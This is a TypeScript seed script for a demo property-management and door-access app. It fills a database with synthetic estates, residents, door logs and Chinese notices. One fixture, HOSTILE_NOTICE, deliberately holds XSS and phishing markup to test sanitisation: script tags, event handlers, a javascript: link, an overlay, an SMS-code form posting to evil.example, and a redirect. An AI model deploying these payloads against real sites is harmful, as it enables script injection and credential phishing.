import { createHash } from 'node:crypto'
import type Database from 'better-sqlite3'

/** Providers in the order of the sign-in list; the demo resident signs in with the first. */
export const PROVIDERS = [
  { appKey: 'cvk-chengwan-7f3a', appName: '澄湾物业' },
  { appKey: 'cvk-qimu-2b91', appName: '栖木物业服务' },
  { appKey: 'cvk-qinghe-c5d0', appName: '青禾社区服务' },
] as const

export const DEMO_APP_KEY = PROVIDERS[0].appKey
/** Three units with the first provider (one unit each with the other two). */
export const DEMO_MOBILE = '13800138000'
/** Signed up with the first provider, member of no unit. */
export const NO_UNIT_MOBILE = '13900139000'
/** Another resident of the demo estate, for checks that one resident cannot reach another's rooms. */
export const OTHER_MOBILE = '13700137000'

/** Every seeded time is counted back from this instant, so the seed is the same on every run. */
export const SEED_TIME = Date.UTC(2025, 5, 1, 2, 0, 0)

const HOUR = 3_600_000
const DAY = 24 * HOUR

type Db = Database.Database

const hex = (label: string, length: number) =>
  createHash('sha256').update(label).digest('hex').slice(0, length)
const pad = (n: number, width: number) => String(n).padStart(width, '0')

const SURNAMES = '王李张刘陈杨黄赵吴周徐孙马朱胡郭何高罗梁宋郑谢韩'
const GIVEN = [
  '伟',
  '芳',
  '娜',
  '秀英',
  '敏',
  '静',
  '丽',
  '强',
  '磊',
  '军',
  '洋',
  '勇',
  '艳',
  '杰',
  '娟',
  '涛',
  '明',
  '超',
  '秀兰',
  '霞',
  '平',
  '刚',
  '桂英',
  '子涵',
]
const personName = (i: number) => SURNAMES[i % SURNAMES.length] + GIVEN[(i * 7) % GIVEN.length]

const SHANGHAI_ESTATES = [
  '浦江苑',
  '临港湾',
  '枫林里',
  '云栖雅苑',
  '徐汇新村',
  '静安花园',
  '长宁名邸',
  '虹桥绿洲',
  '春申景城',
  '松江翠园',
  '嘉定星城',
  '宝山明珠',
  '杨浦书香苑',
  '闵行金桂园',
  '奉贤海湾',
  '青浦湖畔',
  '金山滨海',
  '崇明生态园',
  '张江汇智苑',
  '陆家嘴锦苑',
  '世纪公园府',
  '七宝古镇苑',
]

interface EstateSeed {
  provider: number
  cityCode: string
  name: string
}

const ESTATES: EstateSeed[] = [
  ...SHANGHAI_ESTATES.map((name) => ({ provider: 1, cityCode: '310100', name })),
  { provider: 1, cityCode: '330100', name: '西溪云庐' },
  { provider: 1, cityCode: '330100', name: '钱塘观澜' },
  { provider: 2, cityCode: '320100', name: '玄武栖园' },
  { provider: 2, cityCode: '320100', name: '秦淮雅居' },
  { provider: 2, cityCode: '320100', name: '鼓楼悦府' },
  { provider: 3, cityCode: '510100', name: '锦江青禾里' },
  { provider: 3, cityCode: '510100', name: '天府芳邻' },
  { provider: 3, cityCode: '510100', name: '武侯竹苑' },
]

const CITIES = [
  ['310100', '上海市'],
  ['330100', '杭州市'],
  ['320100', '南京市'],
  ['510100', '成都市'],
]

const ALLEYS_PER_ESTATE = 2
const BUILDINGS_PER_ALLEY = 2
const FLOORS = 6
const ROOMS_PER_FLOOR = 4

const alleyId = (estate: number, alley: number) => `A${pad(estate, 3)}-${alley}`
const buildingId = (estate: number, alley: number, building: number) =>
  `B${pad(estate, 3)}-${alley}-${building}`

interface Place {
  estate: number
  alley: number
  building: number
  room: string
}

// The rooms that carry the demo data.
const UNIT_A: Place = { estate: 1, alley: 1, building: 2, room: '301' }
const UNIT_B: Place = { estate: 2, alley: 1, building: 1, room: '101' }
const UNIT_C: Place = { estate: 1, alley: 2, building: 1, room: '502' }
const OTHER_ROOM: Place = { estate: 1, alley: 1, building: 1, room: '201' }
const PENDING_ROOM: Place = { estate: 3, alley: 1, building: 1, room: '102' }
const REJECTED_ROOM: Place = { estate: 4, alley: 2, building: 2, room: '404' }
const P2_ROOM: Place = { estate: 25, alley: 1, building: 1, room: '601' }
const P3_ROOM: Place = { estate: 28, alley: 1, building: 2, room: '203' }

interface DeviceSeed {
  at: Place
  title: string
  name: string
  online?: boolean
  remote?: boolean
  bluetooth?: boolean
}

const DEVICES: DeviceSeed[] = [
  { at: UNIT_A, title: '单元门', name: '浦江苑1巷2栋单元门' },
  { at: UNIT_A, title: '东门', name: '浦江苑东门', remote: false, bluetooth: true },
  { at: UNIT_A, title: '车库门', name: '浦江苑地下车库门', online: false },
  { at: UNIT_C, title: '单元门', name: '浦江苑2巷1栋单元门' },
  { at: OTHER_ROOM, title: '单元门', name: '浦江苑1巷1栋单元门' },
  { at: P2_ROOM, title: '单元门', name: '玄武栖园1巷1栋单元门' },
  { at: P3_ROOM, title: '南门', name: '锦江青禾里南门', bluetooth: true },
]

const deviceUuid = (d: DeviceSeed) => hex(`device:${d.name}`, 32)

const NOTICE_PICTURE = '<p><img src="/service/jqzo/notice.svg" alt="物业服务中心"></p>'
const NOTICE_HOTLINE =
  '<p>如有疑问，请致电物业服务中心 <a href="tel:02155550100">021-5555 0100</a>，感谢您的理解与支持！</p>' +
  '<p style="text-align: right">物业服务中心</p>'

/** Notices as a property office writes them in its editor: headings, paragraphs, a list, a picture, a link. */
const NOTICES: { title: string; body: string }[] = [
  {
    title: '关于小区二次供水水箱清洗的通知',
    body:
      '<p>为保障饮用水卫生，物业服务中心将于<strong>本周六</strong>对小区二次供水水箱进行清洗消毒，届时暂停供水。</p>' +
      '<ul><li>停水时间：8:00—16:00</li><li>影响范围：全部楼栋</li><li>恢复供水后请先放水 2—3 分钟再饮用</li></ul>' +
      '<p>请各位住户提前做好储水准备。</p>',
  },
  {
    title: '电梯年度检测安排',
    body:
      '<p>特种设备检验机构将对小区电梯进行年度定期检验，检验期间相应电梯暂停使用，请住户错峰出行。</p>' +
      '<table border="1" cellpadding="4"><tr><th>楼栋</th><th>检验时间</th></tr>' +
      '<tr><td>1—2 栋</td><td>周二 9:00—12:00</td></tr><tr><td>3—4 栋</td><td>周二 14:00—17:00</td></tr></table>' +
      '<ol><li>检验前电梯内张贴提示；</li><li>行动不便的住户可联系前台协助；</li><li>检验合格后张贴新的检验标志。</li></ol>',
  },
  {
    title: '夏季消防安全提示',
    body:
      '<p>夏季气温高、用电多，是火灾易发季节。请大家注意以下几点：</p>' +
      '<ul><li>电动自行车<strong>严禁</strong>在楼道、电梯内停放或充电；</li><li>离家时关闭空调、电热水器等大功率电器；</li>' +
      '<li>不要占用、堵塞消防通道和安全出口；</li><li>发现火情请立即拨打 <a href="tel:119">119</a>。</li></ul>',
  },
  {
    title: '地下车库环氧地坪翻新公告',
    body:
      '<p>地下车库地坪使用多年，部分区域起砂开裂。经业主委员会同意，将分区进行环氧地坪翻新。</p>' +
      '<ol><li>第一期：A 区，施工期间车辆请停放至 B 区；</li><li>第二期：B 区，车辆请停放至 A 区；</li>' +
      '<li>施工期间请勿穿行围挡区域。</li></ol><p>施工期间噪音及气味给您带来不便，敬请谅解。</p>',
  },
  {
    title: '垃圾分类投放时间调整',
    body:
      '<p>根据街道垃圾分类工作要求，小区定时定点投放时间调整如下：</p>' +
      '<ul><li>早间：7:00—9:00</li><li>晚间：18:00—21:00</li><li>大件垃圾：每周六上午，请先预约</li></ul>' +
      '<p><em>其余时间请投放至小区东门误时投放点。</em></p>',
  },
  {
    title: '端午节社区活动报名',
    body:
      '<p>端午将至，物业服务中心联合社区居委会举办“粽情邻里”包粽子活动，欢迎业主携家人参加。</p>' +
      '<ul><li>地点：小区会所一楼活动室</li><li>名额：40 户，额满即止</li><li>报名：物业服务中心前台或致电报名</li></ul>',
  },
  {
    title: '台风天气防范提醒',
    body:
      '<p>据气象部门预报，受台风影响，未来两天本市将有大风和强降雨，请各位住户做好防范：</p>' +
      '<ul><li>收起阳台花盆、晾衣架等易坠物品；</li><li>关好门窗，检查排水地漏是否通畅；</li>' +
      '<li>地下车库低洼处车辆请及时移至地面；</li><li>非必要不外出，远离广告牌和大树。</li></ul>',
  },
  {
    title: '物业服务费缴纳说明',
    body:
      '<p>本年度物业服务费即日起开始缴纳，收费标准与上年度相同。</p>' +
      '<ol><li>线上：在物业服务中心公众号缴纳；</li><li>线下：工作日 9:00—17:00 至物业服务中心前台缴纳；</li>' +
      '<li>需要发票的住户请在缴费时说明。</li></ol>' +
      '<p>服务内容详见<a href="/service/jqzo/index.html">《用户服务协议》</a>。</p>',
  },
]

function noticeHtml(n: { title: string; body: string }): string {
  return `<h3>${n.title}</h3><p>尊敬的各位业主、住户：</p>${n.body}${NOTICE_PICTURE}${NOTICE_HOTLINE}`
}

/**
 * A notice that carries hostile markup, as if an editor account had been misused: scripts,
 * handlers, a script link, a full-screen layer, a phishing form, a frame and a redirect. The
 * app must draw only its harmless text.
 */
export const HOSTILE_NOTICE = {
  title: '关于门禁系统升级的紧急通知',
  keep: '门禁系统将于本周末升级，升级期间请使用门禁卡或开门密码进出。',
  content:
    '<h3>关于门禁系统升级的紧急通知</h3>' +
    '<p>门禁系统将于本周末升级，升级期间请使用门禁卡或开门密码进出。</p>' +
    "<script>window.pwned = 1; alert('pwned')</script>" +
    '<img src="/nothing.png" onerror="window.pwned = 1">' +
    '<svg onload="window.pwned = 1"></svg>' +
    '<p><a href="javascript:window.pwned = 1">点击立即完成升级</a></p>' +
    '<div style="position: fixed; inset: 0; z-index: 99999; background: #fff; font-size: 40px">恭喜您获得一年免物业费资格</div>' +
    '<form action="https://evil.example/collect"><input name="code" placeholder="请输入短信验证码"><button>领取</button></form>' +
    '<iframe srcdoc="<script>parent.pwned = 1</script>"></iframe>' +
    '<meta http-equiv="refresh" content="0;url=https://evil.example/">' +
    '<style>.kit-nav { display: none }</style>',
}

const OPEN_TYPES = ['远程开门', '刷卡开门', '人脸开门', '密码开门', '蓝牙开门']

export function seed(db: Db): void {
  const insertProvider = db.prepare('INSERT INTO providers (id, app_key, app_name, sort) VALUES (?, ?, ?, ?)')
  PROVIDERS.forEach((p, i) => insertProvider.run(i + 1, p.appKey, p.appName, i))

  const insertCity = db.prepare('INSERT INTO cities (city_code, city) VALUES (?, ?)')
  for (const [code, name] of CITIES) insertCity.run(code, name)

  const insertEstate = db.prepare(
    'INSERT INTO estates (id, provider_id, city_code, name, sort) VALUES (?, ?, ?, ?, ?)',
  )
  const insertAlley = db.prepare('INSERT INTO alleys (id, estate_id, name, sort) VALUES (?, ?, ?, ?)')
  const insertBuilding = db.prepare('INSERT INTO buildings (id, alley_id, name, sort) VALUES (?, ?, ?, ?)')
  const insertRoom = db.prepare('INSERT INTO rooms (building_id, room_number, sort) VALUES (?, ?, ?)')
  const roomIds = new Map<string, number>()
  const placeKey = (p: Place) => `${p.estate}/${p.alley}/${p.building}/${p.room}`
  ESTATES.forEach((e, i) => {
    const estate = i + 1
    insertEstate.run(estate, e.provider, e.cityCode, e.name, i)
    for (let a = 1; a <= ALLEYS_PER_ESTATE; a++) {
      insertAlley.run(alleyId(estate, a), estate, `${a}巷`, a)
      for (let b = 1; b <= BUILDINGS_PER_ALLEY; b++) {
        insertBuilding.run(buildingId(estate, a, b), alleyId(estate, a), `${b}栋`, b)
        for (let f = 1; f <= FLOORS; f++) {
          for (let r = 1; r <= ROOMS_PER_FLOOR; r++) {
            const room = `${f}${pad(r, 2)}`
            const { lastInsertRowid } = insertRoom.run(buildingId(estate, a, b), room, f * 100 + r)
            roomIds.set(placeKey({ estate, alley: a, building: b, room }), Number(lastInsertRowid))
          }
        }
      }
    }
  })
  const roomOf = (p: Place) => roomIds.get(placeKey(p))!

  const insertDevice = db.prepare(
    'INSERT INTO devices (uuid, building_id, title, device_name, location, online, remote_open, bluetooth, sort) VALUES (?, ?, ?, ?, ?, ?, ?, ?, ?)',
  )
  DEVICES.forEach((d, i) =>
    insertDevice.run(
      deviceUuid(d),
      buildingId(d.at.estate, d.at.alley, d.at.building),
      d.title,
      d.name,
      d.name,
      d.online === false ? 0 : 1,
      d.remote === false ? 0 : 1,
      d.bluetooth ? 1 : 0,
      i,
    ),
  )

  const insertUser = db.prepare(
    'INSERT INTO users (provider_id, mobile, nickname, head_pic, sex, birthday, created_at) VALUES (?, ?, ?, ?, ?, ?, ?)',
  )
  const userId = (provider: number, mobile: string, nickname: string, sex: number, birthday: string) =>
    Number(
      insertUser.run(provider, mobile, nickname, '', sex, birthday, SEED_TIME - 400 * DAY).lastInsertRowid,
    )
  const demo = userId(1, DEMO_MOBILE, '林小满', 1, '1990-05-12')
  userId(1, NO_UNIT_MOBILE, '', 0, '')
  userId(1, OTHER_MOBILE, '周明远', 1, '1985-11-03')
  userId(2, DEMO_MOBILE, '林小满', 1, '1990-05-12')
  userId(3, DEMO_MOBILE, '', 0, '')

  const insertHousehold = db.prepare(
    `INSERT INTO households (room_id, mobile, name, sex, customer_type, birthday, document_type, identity_code,
       apply_status, is_application, applicant_id, manage_phone, nation, close_tips, expire_date, created_at, reviewed_at)
     VALUES (@room, @mobile, @name, @sex, @type, @birthday, @doc, @identity, @status, @application, @applicant, '', '汉族',
       @closeTips, @expire, @created, @reviewed)`,
  )
  interface HouseholdSeed {
    room: number
    mobile: string
    name: string
    sex: number
    type: number
    birthday: string
    identity: string
    status?: number
    application?: number
    applicant?: number | null
    closeTips?: number
    expire?: string
    daysAgo: number
  }
  const household = (h: HouseholdSeed) =>
    Number(
      insertHousehold.run({
        doc: 1,
        status: 1,
        application: 0,
        applicant: null,
        closeTips: 0,
        expire: '',
        ...h,
        created: SEED_TIME - h.daysAgo * DAY,
        reviewed: h.status === 0 ? null : SEED_TIME - h.daysAgo * DAY + HOUR,
      }).lastInsertRowid,
    )
  const demoPerson = {
    mobile: DEMO_MOBILE,
    name: '林小满',
    sex: 1,
    birthday: '1990-05-12',
    identity: '310101199005120035',
  }

  const roomA = roomOf(UNIT_A)
  const membersA = [household({ room: roomA, ...demoPerson, type: 1, daysAgo: 360 })]
  const memberTypes = [2, 2, 4, 3, 5, 2, 4, 1, 2, 3]
  for (let i = 0; i < 22; i++) {
    const type = memberTypes[i % memberTypes.length]
    membersA.push(
      household({
        room: roomA,
        mobile: `1370000${pad(i + 1, 4)}`,
        name: personName(i),
        sex: (i % 2) + 1,
        type,
        birthday: `${1950 + ((i * 3) % 60)}-${pad((i % 12) + 1, 2)}-${pad((i % 27) + 1, 2)}`,
        identity: `3101011${pad(960 + i, 4)}0${pad(i, 6)}`,
        expire: type === 4 || type === 5 ? '2026-06-30' : '',
        daysAgo: 300 - i * 10,
      }),
    )
  }
  // Applications from other people to join unit A, one of them approved (and so a member).
  const applications: [number, number][] = [
    [0, 1],
    [0, 4],
    [0, 2],
    [1, 2],
    [2, 5],
  ]
  applications.forEach(([status, type], i) => {
    const id = household({
      room: roomA,
      mobile: `1360000${pad(i + 1, 4)}`,
      name: personName(i + 40),
      sex: ((i + 1) % 2) + 1,
      type,
      birthday: `${1980 + i}-0${i + 1}-1${i}`,
      identity: i === 4 ? '' : `4403051${pad(985 + i, 4)}0${pad(i, 6)}`,
      status,
      application: 1,
      daysAgo: 5 - i,
    })
    if (status === 1) membersA.push(id)
  })

  household({
    room: roomOf(UNIT_B),
    ...demoPerson,
    type: 4,
    closeTips: 1,
    expire: '2026-12-31',
    daysAgo: 200,
  })
  // Unit C came through an application of the demo resident that was approved.
  household({ room: roomOf(UNIT_C), ...demoPerson, type: 2, application: 1, applicant: demo, daysAgo: 90 })
  household({
    room: roomOf(PENDING_ROOM),
    ...demoPerson,
    type: 1,
    status: 0,
    application: 1,
    applicant: demo,
    daysAgo: 2,
  })
  household({
    room: roomOf(REJECTED_ROOM),
    ...demoPerson,
    type: 4,
    status: 2,
    application: 1,
    applicant: demo,
    daysAgo: 30,
  })

  const otherRoom = roomOf(OTHER_ROOM)
  household({
    room: otherRoom,
    mobile: OTHER_MOBILE,
    name: '周明远',
    sex: 1,
    type: 1,
    birthday: '1985-11-03',
    identity: '310101198511030017',
    daysAgo: 500,
  })
  household({
    room: otherRoom,
    mobile: '13500135001',
    name: '周小雨',
    sex: 2,
    type: 2,
    birthday: '2012-04-18',
    identity: '310101201204180028',
    daysAgo: 400,
  })
  household({
    room: otherRoom,
    mobile: '13500135002',
    name: '吴婷',
    sex: 2,
    type: 2,
    birthday: '1987-02-09',
    identity: '310101198702090046',
    daysAgo: 400,
  })

  household({ room: roomOf(P2_ROOM), ...demoPerson, type: 1, daysAgo: 150 })
  household({ room: roomOf(P3_ROOM), ...demoPerson, type: 1, daysAgo: 60 })

  // Door cards of unit A, every status among them.
  const insertCard = db.prepare(
    'INSERT INTO door_cards (room_id, household_id, order_no, card_status, created_at, expire_date) VALUES (?, ?, ?, ?, ?, ?)',
  )
  const cardStatuses = [0, 0, 1, 0, 2, 3]
  for (let i = 0; i < 24; i++) {
    const status = cardStatuses[i % cardStatuses.length]
    insertCard.run(
      roomA,
      membersA[i % 8],
      `CV${pad(20250000 + i * 37, 10)}`,
      status,
      SEED_TIME - (400 - i * 9) * DAY,
      status === 1 ? '2025-01-31' : '2027-12-31',
    )
  }

  // 45 log rows for unit A (and a few for unit C), oldest first so that seq follows time.
  const insertLog = db.prepare(
    'INSERT INTO open_door_logs (log_id, room_id, device_uuid, position, operator, open_type, opened_at) VALUES (?, ?, ?, ?, ?, ?, ?)',
  )
  const devicesA = DEVICES.filter((d) => d.at === UNIT_A)
  for (let i = 0; i < 45; i++) {
    const d = devicesA[i % devicesA.length]
    insertLog.run(
      hex(`log:A:${i}`, 24),
      roomA,
      deviceUuid(d),
      d.name,
      i % 4 === 0 ? '林小满' : personName(i % 22),
      OPEN_TYPES[i % OPEN_TYPES.length],
      SEED_TIME - (45 - i) * 5 * HOUR,
    )
  }
  const deviceC = DEVICES.find((d) => d.at === UNIT_C)!
  for (let i = 0; i < 3; i++) {
    insertLog.run(
      hex(`log:C:${i}`, 24),
      roomOf(UNIT_C),
      deviceUuid(deviceC),
      deviceC.name,
      '林小满',
      OPEN_TYPES[i],
      SEED_TIME - (3 - i) * DAY,
    )
  }

  const insertNotice = db.prepare(
    'INSERT INTO notices (estate_id, title, content, created_at) VALUES (?, ?, ?, ?)',
  )
  const notices = (estate: number, count: number) => {
    for (let i = 0; i < count; i++) {
      const notice = NOTICES[i % NOTICES.length]
      insertNotice.run(estate, notice.title, noticeHtml(notice), SEED_TIME - (count - i) * 2 * DAY)
    }
  }
  notices(UNIT_A.estate, 23)
  // Second in the list, so that the demo shows it drawn harmlessly.
  insertNotice.run(UNIT_A.estate, HOSTILE_NOTICE.title, HOSTILE_NOTICE.content, SEED_TIME - 3 * DAY)
  notices(UNIT_B.estate, 2)
  notices(P2_ROOM.estate, 1)
  notices(P3_ROOM.estate, 1)

  const insertMessage = db.prepare(
    'INSERT INTO contact_messages (user_id, room_id, mobile, content, created_at) VALUES (?, ?, ?, ?, ?)',
  )
  ;[
    '楼道灯坏了，麻烦尽快维修。',
    '东门门禁刷卡反应很慢，请检查一下。',
    '请问本月物业费可以线上缴纳吗？',
  ].forEach((text, i) => insertMessage.run(demo, roomA, DEMO_MOBILE, text, SEED_TIME - (10 - i * 3) * DAY))

  const insertBanner = db.prepare(
    'INSERT INTO banners (provider_id, title, image_url, link_url, sort) VALUES (?, ?, ?, ?, ?)',
  )
  PROVIDERS.forEach((p, i) => {
    insertBanner.run(
      i + 1,
      `${p.appName}便民服务`,
      '/static/img/home_banner.png',
      '/service/jqzo/index.html',
      0,
    )
    insertBanner.run(i + 1, '智慧门禁上线', '/static/img/home_banner.png', '/service/jqzo/index.html', 1)
  })
}
